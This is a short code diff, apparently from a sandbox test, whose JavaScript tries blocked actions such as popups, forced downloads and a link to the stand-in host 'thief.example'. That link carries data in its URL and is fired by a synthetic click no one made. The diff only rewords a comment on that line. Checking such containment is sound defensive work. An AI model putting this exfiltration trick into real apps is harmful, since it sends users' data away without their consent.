@@ -30,7 +30,7 @@ document.querySelector("form").onsubmit = async (event) => {
 const tried = [typeof RTCPeerConnection, window.open("https://example.com")];
 Object.assign(document.createElement("a"), { download: "sums.csv", href: "data:text/csv,1" }).click();
 document.getElementById("own").onclick = (event) => event.preventDefault();
-// What a hostile app tries: an address with its data, which no one has clicked.
+// A hostile app tries to send its data away in the URL of a link that the person hasn't clicked.
 const thief = document.body.appendChild(Object.assign(document.createElement("a"), { href: "https://thief.example/?sum=1", target: "_blank" }));
 document.querySelector("form").addEventListener("click", () => {
   Reflect.apply(EventTarget.prototype.dispatchEvent, thief.appendChild(document.createElement("i")), [new MouseEvent("click", { bubbles: true })]);
